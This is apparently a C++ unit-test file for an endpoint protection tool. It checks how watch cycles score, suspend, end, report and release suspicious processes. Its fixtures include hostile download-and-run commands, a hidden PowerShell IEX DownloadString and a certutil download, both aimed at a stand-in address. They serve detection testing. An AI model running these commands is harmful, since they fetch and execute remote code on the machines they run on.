/*
 * Runs whole watch cycles against a fake machine and checks what becomes of a judged program: the
 * case it yields, whether its processes are suspended or ended, and what the state remembers for
 * later cycles. `Hostile` gets its verdict from a process start handed to the cycle,
 * `HostileProgram` from a tracked record, a signature and a connection placed in the state. In
 * these tests strength 0 pauses, strength 2 ends, and `act` set to false only reports. The later
 * tests cover pauses a responder made before the cycle, which the cycle takes over, keeps or lets
 * go.
 */
#include <gtest/gtest.h>

#include "support/temp_folder.h"
#include "watch/watch_world.h"

namespace brevant::testing {
namespace {

constexpr const char* kCommand =
    "cmd.exe /c powershell -w hidden -c \"IEX (New-Object "
    "Net.WebClient).DownloadString('http://198.51.100.7/a')\"";
const char* const kCmdPath = "C:\\Windows\\System32\\cmd.exe";

// The key is built from name, path and parent name, with no pid in it, so a second shell started
// the same way falls under the same case.
std::string shell_key() {
  return process_case_id(kSalt, "CMD.EXE", kCmdPath, "explorer.exe");
}

// explorer.exe (100) started CMD.EXE (200) with a download-and-run command: SUSPECT, and
// contained as "a shortcut or pasted command started a download-and-run script".
struct Hostile {
  // Both rows are added before the pair is read, because the start time that `pair_` needs comes
  // from the row of 200. A process is identified by pid and start time together, so a later
  // process that gets the same pid is not taken for this one.
  explicit Hostile(bool act, uint8_t strength) : world(act, strength) {
    world.add(100, 4, "explorer.exe", "C:\\Windows\\explorer.exe", 3600);
    world.add(200, 100, "CMD.EXE", kCmdPath, 10, kCommand);
    pair_ = {200, world.row(200).start};
  }
  // Hands the start of 200 to the cycle as newly queued. Tests that want a later cycle without a
  // new start call `world.cycle()` directly.
  std::vector<Json> cycle() { return world.cycle({world.start_of(200, "explorer.exe")}); }
  // The program's identity, as it was before anything ended it.
  ProcessPair pair() const { return pair_; }
  World world;
  ProcessPair pair_;
};

// Two signals of 3 points each give the score of 6 in the expected cases. The text is compared
// character by character, so the alphabetical order of the keys and the wording of the evidence
// matter.
const std::string kSignals =
    R"([{"category":"lineage","evidence":"Command line shows: download from a script, hidden window.","id":"risky_command_line","points":3},)"
    R"({"category":"lineage","evidence":"That command was started from a shortcut or the Run box, the way emailed shortcuts and paste-this-command lures work.","id":"script_from_shortcut","points":3}])";

TEST(JudgePrograms, ExactCaseOfAPause) {
  Hostile h(true, 0);
  std::vector<Json> cases = h.cycle();
  ASSERT_EQ(cases.size(), 1u);
  std::string expected =
      R"({"actions":[{"action":"paused","programs":1,"reason":"a shortcut or pasted command started a download-and-run script"}],)"
      R"("categories":["lineage"],"chain":[{"name":"explorer.exe","path":"C:\\Windows\\explorer.exe"}],)"
      R"("first_seen":1700000000,"key":")" +
      shell_key() +
      R"(","level":"SUSPECT","name":"CMD.EXE","observed_at":1700000000,"parent":"explorer.exe",)"
      R"("path":"C:\\Windows\\System32\\cmd.exe","remotes":[],"score":6,"signals":)" +
      kSignals + "}";
  EXPECT_EQ(dump_json(cases[0]), expected);
  // Suspensions are counted: 1 means that a single resume lets the program run again.
  EXPECT_EQ(h.world.suspends(200), 1);
  // Two records are kept of a pause: `paused_pairs` remembers which processes were acted on, while
  // `paused` groups the suspended members under the case key so that they can be released
  // together.
  EXPECT_TRUE(h.world.state.paused_pairs.contains(h.pair()));
  ASSERT_EQ(h.world.state.paused.size(), 1u);
  EXPECT_EQ(h.world.state.paused[0].key, shell_key());
  EXPECT_EQ(h.world.state.paused[0].members, std::vector<ProcessPair>{h.pair()});
}

TEST(JudgePrograms, ExactCaseOfAKillWithItsCleanUp) {
  TempFolder folder;
  Hostile h(true, 2);
  h.world.add(201, 200, "curl.exe", "C:\\Windows\\System32\\curl.exe", 5);
  h.world.state.state_folder = folder.path();
  std::vector<std::string> cleaned;
  // Stands in for the clean-up and keeps the paths it was given; the step it returns has to turn
  // up unchanged in the case's `cleanup`.
  h.world.state.neighbours.clean_up_case = [&](const std::string&, const std::string& key,
                                               const std::vector<std::string>& paths,
                                               const std::vector<std::string>&, double) {
    cleaned = paths;
    EXPECT_EQ(key, shell_key());
    return std::vector<Json>{
        Json{{"action", "disabled"}, {"kind", "startup entry"}, {"where", "Run : x"}}};
  };
  std::vector<Json> cases = h.cycle();
  ASSERT_EQ(cases.size(), 1u);
  std::string expected =
      R"({"actions":[{"action":"stopped","programs":2,"reason":"a shortcut or pasted command started a download-and-run script"}],)"
      R"("categories":["lineage"],"chain":[{"name":"explorer.exe","path":"C:\\Windows\\explorer.exe"}],)"
      R"("cleanup":[{"action":"disabled","kind":"startup entry","where":"Run : x"}],)"
      R"("first_seen":1700000000,"key":")" +
      shell_key() +
      R"(","level":"SUSPECT","name":"CMD.EXE","observed_at":1700000000,"parent":"explorer.exe",)"
      R"("path":"C:\\Windows\\System32\\cmd.exe","remotes":[],"score":6,"signals":)" +
      kSignals + "}";
  EXPECT_EQ(dump_json(cases[0]), expected);
  // The child 201 is ended before its parent 200, each with exit code 1. The clean-up paths
  // checked next run the other way, from the judged program down to its child.
  EXPECT_EQ(h.world.fake.processes.terminated(),
            (std::vector<std::pair<uint32_t, uint32_t>>{{201, 1}, {200, 1}}));
  EXPECT_EQ(cleaned, (std::vector<std::string>{kCmdPath, "C:\\Windows\\System32\\curl.exe"}));
  // An ended process counts as acted on too, but `paused` stays empty since there is nothing left
  // to release.
  EXPECT_TRUE(h.world.state.paused_pairs.contains(h.pair()));
  EXPECT_TRUE(h.world.state.paused.empty());
  // The steps have moved into the case, so none wait in the state to be reported a second time.
  EXPECT_FALSE(h.world.state.cleanup_steps.contains(shell_key()));
}

TEST(JudgePrograms, ReportModeReportsWithoutActing) {
  Hostile h(false, 0);
  // The reason is stored under the case key ahead of the cycle; the cycle moves it into the case
  // as `held` and erases it here.
  h.world.state.hold_reasons[shell_key()] = "learning";
  std::vector<Json> cases = h.cycle();
  ASSERT_EQ(cases.size(), 1u);
  EXPECT_FALSE(cases[0].contains("actions"));
  EXPECT_EQ(cases[0]["held"], "learning");
  EXPECT_FALSE(h.world.state.hold_reasons.contains(shell_key()));
  EXPECT_EQ(h.world.suspends(200), 0);
  EXPECT_TRUE(h.world.state.paused_pairs.empty());
}

TEST(JudgePrograms, AnActionLeavesNoHeld) {
  Hostile h(true, 0);
  // A reason for holding back is already stored, but the cycle does act, and a case that showed
  // both would contradict itself.
  h.world.state.hold_reasons[shell_key()] = "here first";
  std::vector<Json> cases = h.cycle();
  ASSERT_EQ(cases.size(), 1u);
  EXPECT_TRUE(cases[0].contains("actions"));
  EXPECT_FALSE(cases[0].contains("held"));
}

TEST(JudgePrograms, KillEndsTheFirst64BreadthFirstLastFirst) {
  Hostile h(true, 2);
  // These are 70 children, more than the limit leaves room for.
  for (uint32_t pid = 300; pid < 370; ++pid) h.world.add(pid, 200, "ping.exe", "", 5);
  // A protected child is neither ended nor walked.
  h.world.add(250, 200, "chrome.exe", "C:\\Program Files\\Google\\chrome.exe", 5);
  h.world.add(251, 250, "ping.exe", "", 4);
  std::vector<Json> cases = h.cycle();
  auto ended = h.world.fake.processes.terminated();
  ASSERT_EQ(ended.size(), 64u);
  // The judged program 200 takes one of the 64 places and its children 300 to 362 the other 63.
  // The list is worked through from its end, so 362 goes first and 200 last; 363 to 369 are left
  // running.
  EXPECT_EQ(ended.front().first, 362u);
  EXPECT_EQ(ended.back().first, 200u);
  EXPECT_EQ(cases[0]["actions"][0]["programs"], 64);
  for (auto [pid, code] : ended) EXPECT_TRUE(pid < 363 || pid == 200) << pid;
  // Just the processes that were ended are remembered as acted on, not the children beyond the
  // limit.
  EXPECT_EQ(h.world.state.paused_pairs.size(), 64u);
}

TEST(JudgePrograms, StopFailedIsNotTriedAgain) {
  Hostile h(true, 2);
  int cleanups = 0;
  h.world.state.state_folder = "/nonexistent";
  // Takes whatever arguments it is called with, since the test is only about whether it is called
  // at all.
  h.world.state.neighbours.clean_up_case = [&](auto&&...) {
    ++cleanups;
    return std::vector<Json>{};
  };
  h.world.fake.processes.fail_actions = true;
  std::vector<Json> first = h.cycle();
  EXPECT_EQ(
      first[0]["actions"],
      Json::parse(
          R"([{"action":"stop_failed","programs":0,"reason":"a shortcut or pasted command started a download-and-run script"}])"));
  EXPECT_FALSE(first[0].contains("cleanup"));
  // Nothing was ended, so no clean-up may run: it would remove traces of a program that is still
  // there.
  EXPECT_EQ(cleanups, 0);
  // The failed attempt is remembered like a successful one, and this is what keeps the next cycle
  // from trying again.
  EXPECT_TRUE(h.world.state.paused_pairs.contains(h.pair()));
  // Ending would work from here on, so an empty list of ended processes after the second cycle
  // shows that no attempt was made, not that one failed again.
  h.world.fake.processes.fail_actions = false;
  h.world.advance(1);
  std::vector<Json> second = h.world.cycle();
  ASSERT_EQ(second.size(), 1u);
  EXPECT_FALSE(second[0].contains("actions"));
  EXPECT_TRUE(h.world.fake.processes.terminated().empty());
}

TEST(JudgePrograms, WhatGetsNoActionButAMaybeACase) {
  // `arrange` changes the world or the queued start just before the cycle; `reported` tells
  // whether a case is still expected once the action is ruled out.
  struct Case {
    const char* label;
    std::function<void(Hostile&, ProcessStart&)> arrange;
    bool reported;
  };
  const Case cases[] = {
      {"trusted by the owner",
       [](Hostile& h, ProcessStart&) { h.world.state.trusted_cases = {shell_key()}; }, false},
      {"pid reused by a later process",
       [](Hostile& h, ProcessStart&) {
         // The start time of 200 moves by 10, so the queued start no longer matches the process
         // that now has this pid. The start is still reported, but the newer process must not be
         // suspended for it.
         h.world.fake.processes.update(200, [](fakes::FakeProcess& p) { p.start += 10; });
         h.world.sync();
       },
       true},
      {"released before",
       [](Hostile& h, ProcessStart&) { h.world.state.released_pairs = {h.pair()}; }, true},
      {"a fork of a program released before",
       [](Hostile& h, ProcessStart& start) {
         // The released pair is {150, 5}, and the queued start names that same pair as its
         // program. The release therefore covers pid 200 too, although 200 itself was not
         // released.
         h.world.state.released_pairs = {{150, 5}};
         start.program_pid = 150;
         start.program_start = 5;
       },
       true},
      {"protected ancestor",
       [](Hostile& h, ProcessStart&) { h.world.state.own_ancestry.insert(200); }, true},
  };
  for (const Case& c : cases) {
    Hostile h(true, 0);
    ProcessStart start = h.world.start_of(200, "explorer.exe");
    // Filed under the start time read before `arrange` runs, so the entry still belongs to the
    // queued start when a row changes the process afterwards.
    h.world.state.responder_actions[{200, start.start}] =
        Json{{"action", "stopped"}, {"programs", 1}, {"reason", "r"}};
    c.arrange(h, start);
    std::vector<Json> cases = h.world.cycle({start});
    EXPECT_EQ(h.world.suspends(200), 0) << c.label;
    EXPECT_EQ(cases.size(), c.reported ? 1u : 0u) << c.label;
    if (c.reported) {
      // A responder's action becomes the case's action when the cycle has none of its own.
      EXPECT_EQ(cases[0]["actions"][0]["action"], "stopped") << c.label;
      EXPECT_TRUE(h.world.state.responder_actions.empty()) << c.label;
    } else {
      // With no case to carry it, the responder's action stays in the state.
      EXPECT_EQ(h.world.state.responder_actions.size(), 1u) << c.label;
    }
  }
}

// x.exe from a temporary folder, unsigned, with a download command, talking to an advisory
// address: HOSTILE over three categories.
struct HostileProgram {
  // No start is queued for this program: the cycle finds it through the tracked record, whose pid
  // and start time are copied from the process row so that both describe the same process.
  explicit HostileProgram(bool act, uint8_t strength) : world(act, strength) {
    world.add(81, 4, "explorer.exe", "C:\\Windows\\explorer.exe", 3600);
    ProcessEntry row = world.add(80, 81, "x.exe", kPath, 100);
    TrackedProgram& record = world.state.tracked.emplace_back();
    record.name = row.name;
    record.path = row.path;
    record.pid = row.pid;
    record.parent = row.parent;
    record.start = row.start;
    record.cmdline = "x.exe -w hidden DownloadString";
    record.first_seen = record.last_seen = world.now;
    // The signature result is filed under the path, the same string the record carries, so the
    // first cycle already finds it.
    world.state.signatures[kPath] = {"unsigned", ""};
    world.connect(TcpConnection{"199.19.95.67", "10.0.0.2", 80, 50000, 443, false});
    // Built from the same name, path and parent name that the cycle sees; with any of them
    // different, trusting this key would not cover the program.
    key = process_case_id(kSalt, "x.exe", kPath, "explorer.exe");
  }
  static constexpr const char* kPath = "C:\\Users\\bob\\AppData\\Local\\Temp\\x.exe";
  World world;
  std::string key;
};

TEST(JudgePrograms, TrustedHostileIsNeitherActedOnNorReported) {
  HostileProgram h(true, 2);
  ProcessPair pair{80, h.world.row(80).start};
  h.world.state.responder_actions[pair] =
      Json{{"action", "stopped"}, {"programs", 1}, {"reason", "r"}};
  // Trust is given to the case key, not to the pid, and it outweighs even a HOSTILE verdict at the
  // strength that ends programs.
  h.world.state.trusted_cases = {h.key};
  EXPECT_TRUE(h.world.cycle().empty());
  EXPECT_TRUE(h.world.fake.processes.terminated().empty());
  EXPECT_TRUE(h.world.state.responder_actions.contains(pair));

  // Untrusted, the same program is HOSTILE and ended.
  HostileProgram untrusted(true, 2);
  std::vector<Json> cases = untrusted.world.cycle();
  ASSERT_EQ(cases.size(), 1u);
  EXPECT_EQ(cases[0]["level"], "HOSTILE");
  EXPECT_EQ(cases[0]["actions"][0]["action"], "stopped");
}

TEST(JudgePrograms, RepeatsComeBackAfterAMinute) {
  Hostile h(false, 0);
  std::vector<Json> first = h.cycle();
  remember_reported(h.world.state, first, h.world.now);
  h.world.advance(59);
  // Another pid, but the same name, path and parent name, hence the same case key: within the
  // minute it is counted as a repeat and not reported.
  h.world.add(201, 100, "CMD.EXE", kCmdPath, 1, kCommand);
  EXPECT_TRUE(h.world.cycle({h.world.start_of(201, "explorer.exe")}).empty());
  EXPECT_EQ(h.world.state.repeat_counts.at(shell_key()), 1u);
  // 59 + 1 seconds make the full minute. The case comes back although no new start is queued,
  // carries the one repeat counted meanwhile, and the counter is cleared.
  h.world.advance(1);
  std::vector<Json> again = h.world.cycle();
  ASSERT_EQ(again.size(), 1u);
  EXPECT_EQ(again[0]["repeats"], 1);
  EXPECT_FALSE(h.world.state.repeat_counts.contains(shell_key()));
}

TEST(JudgePrograms, RepeatsAreCappedAt9999) {
  Hostile h(false, 0);
  // Reported 100 seconds ago, so the minute is over and the case may come out again with its
  // count.
  h.world.state.reported[shell_key()] = {"SUSPECT", 6, h.world.now - 100};
  h.world.state.repeat_counts[shell_key()] = 12000;
  std::vector<Json> cases = h.cycle();
  ASSERT_EQ(cases.size(), 1u);
  EXPECT_EQ(cases[0]["repeats"], 9999);
}

// The program has a suspicious command line but, unlike `HostileProgram`, no temporary folder, no
// unsigned result and no advisory address. That is too little for a case or an action, yet its
// connection is still noted in the baseline.
TEST(JudgePrograms, WatchLevelOnlyKeepsTheBaseline) {
  World world(true, 0);
  world.add(80, 4, "x.exe", "C:\\Users\\bob\\x.exe", 100);
  world.add(81, 4, "explorer.exe", "C:\\Windows\\explorer.exe", 200);
  // The row of 80 was added under parent 4. The case key needs explorer.exe as the parent, and the
  // cycle sees the change only once `sync` has copied the fake table into the snapshot.
  world.fake.processes.update(80, [](fakes::FakeProcess& p) { p.parent = 81; });
  world.sync();
  TrackedProgram& record = world.state.tracked.emplace_back();
  record.name = "x.exe";
  record.path = "C:\\Users\\bob\\x.exe";
  record.pid = 80;
  record.parent = 81;
  record.start = world.row(80).start;
  record.cmdline = "x.exe -w hidden DownloadString";
  record.first_seen = record.last_seen = world.now;
  world.connect(TcpConnection{"8.8.8.8", "10.0.0.2", 80, 50000, 443, false});
  EXPECT_TRUE(world.cycle().empty());
  std::string key = process_case_id(kSalt, "x.exe", "C:\\Users\\bob\\x.exe", "explorer.exe");
  // The entry holds the remote address and two times, both equal to now because the program is
  // noted for the first time.
  EXPECT_EQ(world.state.baseline.at(key), (BaselineEntry{{"8.8.8.8"}, world.now, world.now}));
  EXPECT_EQ(world.suspends(80), 0);
}

TEST(JudgePrograms, ProgramWithoutANameIsAnUnknownProgram) {
  World world(false, 0);
  std::string path = "C:\\Users\\bob\\AppData\\Local\\Temp\\x.exe";
  // The empty name is the point here: the case shows a placeholder instead of an empty title, and
  // the verdict rests on the path, signature and connection.
  world.add(81, 4, "", path, 100);
  world.state.signatures[path] = {"unsigned", ""};
  world.connect(TcpConnection{"199.19.95.67", "10.0.0.2", 81, 50000, 443, false});
  std::vector<Json> cases = world.cycle();
  ASSERT_EQ(cases.size(), 1u);
  EXPECT_EQ(cases[0]["name"], "unknown program");
  EXPECT_EQ(cases[0]["remotes"],
            Json::parse(R"([{"address":"199.19.95.67","direction":"out","names":[],"port":443}])"));
}

TEST(JudgePrograms, WebShellMarksItsParentEvenWithoutActing) {
  World world(false, 0);
  world.add(500, 4, "w3wp.exe", "C:\\Windows\\System32\\inetsrv\\w3wp.exe", 3600);
  world.add(501, 500, "cmd.exe", kCmdPath, 1,
            "cmd.exe /c certutil -urlcache -f http://198.51.100.7/a a.exe");
  world.cycle({world.start_of(501, "w3wp.exe")});
  // The value is a moment 600 seconds ahead, not the time of the attack. It is filed under 500,
  // the web server, and not under the shell it started.
  EXPECT_EQ(world.state.attacking.at(500), world.now + 600);
}

TEST(JudgePrograms, PauseTakesOverTheRespondersPause) {
  Hostile h(true, 0);
  // Sets up what a responder leaves behind: the process suspended once, and the pair noted with
  // the time of the pause.
  h.world.fake.processes.update(200, [](fakes::FakeProcess& p) { p.suspend_count = 1; });
  h.world.state.responder_pauses[h.pair()] = h.world.now - 1;
  std::vector<Json> cases = h.cycle();
  EXPECT_EQ(cases[0]["actions"][0]["action"], "paused");
  // The count must stay at 1. A second suspension would bring it to 2, and the single release
  // below would leave the program stopped.
  EXPECT_EQ(h.world.suspends(200), 1);
  EXPECT_TRUE(h.world.state.responder_pauses.empty());
  // One release of the case lets the program run again.
  finish_paused(h.world.state, shell_key(), FinishHow::release, h.world.snapshot->lock()->processes,
                h.world.now, false);
  EXPECT_EQ(h.world.suspends(200), 0);
}

// The cycle takes a responder's pause over only as the process is now: one another process
// resumed meanwhile is suspended again, one gone is no pause; a case whose program another
// program holds says it can only be stopped again whenever it runs.
TEST(JudgePrograms, ATakenOverPauseIsCheckedToBeStopped) {
  struct Case {
    const char* label;
    int suspend_count;  // what another process left of the responder's suspension
    platform::PauseHold hold;
    int suspends_after;
    std::string reason_end;
  };
  // The two rows that end in this text also prove that nothing was added after the reason.
  const std::string plain = "download-and-run script";
  const Case cases[] = {
      {"still suspended", 1, platform::PauseHold::held, 1, plain},
      {"resumed by another process", 0, platform::PauseHold::stopped, 1, plain},
      {"held by another program", 0, platform::PauseHold::held_by_another, 1,
       plain + " (1 held by another program: stopped again whenever they run)"},
  };
  for (const Case& c : cases) {
    Hostile h(true, 0);
    // Sets what the fake machine answers about who holds the process; the last row uses it to
    // bring out the added note.
    h.world.fake.processes.hold_as = c.hold;
    h.world.fake.processes.update(
        200, [&](fakes::FakeProcess& p) { p.suspend_count = c.suspend_count; });
    h.world.state.responder_pauses[h.pair()] = h.world.now - 1;
    std::vector<Json> cases = h.cycle();
    ASSERT_EQ(cases.size(), 1u) << c.label;
    EXPECT_EQ(cases[0]["actions"][0]["action"], "paused") << c.label;
    // The count is 1 in each row by different routes: left alone where it was still 1, suspended
    // again where another process had brought it to 0.
    EXPECT_EQ(h.world.suspends(200), c.suspends_after) << c.label;
    EXPECT_TRUE(cases[0]["actions"][0]["reason"].get<std::string>().ends_with(c.reason_end))
        << c.label << ": " << cases[0]["actions"][0]["reason"];
  }
}

TEST(JudgePrograms, ResponderPauseTheCycleDoesNotContainIsLetGo) {
  Hostile h(true, 0);
  h.world.fake.processes.update(200, [](fakes::FakeProcess& p) { p.suspend_count = 1; });
  h.world.state.responder_pauses[h.pair()] = h.world.now - 1;
  // Trust rules out a containment by the cycle, so there is no case to take the pause over. The
  // process is resumed and the entry dropped, since otherwise it would stay suspended with nothing
  // to release it.
  h.world.state.trusted_cases = {shell_key()};
  EXPECT_TRUE(h.cycle().empty());
  EXPECT_EQ(h.world.suspends(200), 0);
  EXPECT_TRUE(h.world.state.responder_pauses.empty());
}

TEST(JudgePrograms, AResponderPauseNewerThanTheCyclesCopyIsKeptAndNeverSuspendedTwice) {
  TempFolder folder;
  Hostile h(true, 0);
  h.world.state.state_folder = folder.path();
  ProcessStart start = h.world.start_of(200, "explorer.exe");
  // Here the responder itself makes the pause, so its entry in the state and the line in the file
  // are real ones and not set up by hand.
  respond_to_start(h.world.state, start, h.world.now);
  ASSERT_EQ(h.world.suspends(200), 1);
  const std::string member =
      "[200," + std::to_string(h.pair().second) + "]";  // as the paused-programs file lists it

  // The cycle's copy was taken before the shell started; it judges the queued start.
  std::erase_if(h.world.snapshot->lock()->processes,
                [](const ProcessEntry& row) { return row.pid == 200; });
  // The start is judged while the table has no row for 200. The missing row must not be read as an
  // ended process: the pause stays with the responder, is not doubled and remains listed in the
  // file.
  h.world.cycle({start});
  EXPECT_EQ(h.world.suspends(200), 1);
  EXPECT_TRUE(h.world.state.responder_pauses.contains(h.pair()));
  EXPECT_NE(folder.read("kestrane-paused.json").find(member), std::string::npos);

  // The next copy lists it: the case takes the pause over without a second suspension.
  h.world.sync();
  h.world.advance(5);
  // No start is queued this time; the shell is still judged, now with its row in the table.
  std::vector<Json> cases = h.world.cycle();
  ASSERT_EQ(cases.size(), 1u);
  EXPECT_EQ(cases[0]["actions"][0]["action"], "paused");
  EXPECT_EQ(h.world.suspends(200), 1);
  // The pair has moved from the responder's entries to the members of the case, so it is not held
  // in both places.
  EXPECT_TRUE(h.world.state.responder_pauses.empty());
  ASSERT_EQ(h.world.state.paused.size(), 1u);
  EXPECT_EQ(h.world.state.paused[0].members, std::vector<ProcessPair>{h.pair()});
  EXPECT_NE(folder.read("kestrane-paused.json").find(member), std::string::npos);
}

// A pause is made even when kestrane-paused.json cannot be written (a full disk): the case says
// so, and each later cycle writes the file again until it lands. A responder's shell that could
// not be ended stays suspended, so its case says it too.
TEST(JudgePrograms, APauseTheFileCannotListIsMadeSaidAndListedOnceTheFileCanBeWritten) {
  const std::string reason = "a shortcut or pasted command started a download-and-run script";
  const std::string unlisted = " (kestrane-paused.json could not be written)";
  struct Row {
    const char* label;
    uint8_t strength;
    bool responder_first;
    const char* action;
  };
  for (const Row& row : {Row{"the cycle pauses", 0, false, "paused"},
                         Row{"a responder paused it first", 0, true, "paused"},
                         Row{"a responder could not end it", 2, true, "stop_failed"}}) {
    SCOPED_TRACE(row.label);
    TempFolder folder;
    Hostile h(true, row.strength);
    h.world.state.state_folder = folder.path();
    // This decides the third row: at strength 2 the responder cannot end the shell, which stays
    // suspended and is reported as `stop_failed`. The rows at strength 0 pause and do not depend
    // on it.
    h.world.fake.processes.fail_terminate = true;
    h.world.fake.files.fail("write", "kestrane-paused.json", "No space left on device");
    if (row.responder_first)
      respond_to_start(h.world.state, h.world.start_of(200, "explorer.exe"), h.world.now);

    std::vector<Json> cases = h.cycle();
    ASSERT_EQ(cases.size(), 1u);
    const Json& action = cases[0]["actions"][0];
    EXPECT_EQ(action["action"], row.action);
    const std::string said = action["reason"].get<std::string>();
    // Start and end are checked separately, so the usual reason has to be kept in front of the
    // note about the file.
    EXPECT_TRUE(said.starts_with(reason) && said.ends_with(unlisted)) << said;
    EXPECT_EQ(h.world.suspends(200), 1);
    EXPECT_FALSE(folder.exists("kestrane-paused.json"));

    // A later cycle on the full disk tries again; the first one after room is made lists it.
    const std::string member = "[200," + std::to_string(h.pair().second) + "]";
    h.world.advance(5);
    h.world.cycle();
    EXPECT_FALSE(folder.exists("kestrane-paused.json"));
    // Only the writing is repaired; ending a process still fails, so the shell stays suspended in
    // the third row as well.
    h.world.fake.files.clear_failures();
    h.world.advance(5);
    h.world.cycle();
    EXPECT_NE(folder.read("kestrane-paused.json").find(member), std::string::npos);
    // Writing the list again must not suspend again: the count is still 1 after three cycles.
    EXPECT_EQ(h.world.suspends(200), 1);
  }
}

TEST(JudgePrograms, AnUnreadableProcessTableResumesNoResponderPause) {
  struct Row {
    const char* label;
    double paused_ago;
    bool start_queued;
  };
  for (const Row& row : {Row{"a minute passed", 61, false}, Row{"its start judged", 1, true}}) {
    Hostile h(true, 0);
    h.world.fake.processes.update(200, [](fakes::FakeProcess& p) { p.suspend_count = 1; });
    h.world.state.responder_pauses[h.pair()] = h.world.now - row.paused_ago;
    // An empty table is treated as one that could not be read, not as proof that the processes are
    // gone.
    h.world.snapshot->lock()->processes.clear();
    // Covers two ways to reach the pause: an ordinary cycle 61 seconds after it was made, and a
    // cycle that judges the very start it was made for. Neither may resume the process or drop the
    // entry.
    if (row.start_queued) {
      h.cycle();
    } else {
      h.world.cycle();
    }
    EXPECT_EQ(h.world.suspends(200), 1) << row.label;
    EXPECT_TRUE(h.world.state.responder_pauses.contains(h.pair())) << row.label;
  }
}

}  // namespace
}  // namespace brevant::testing
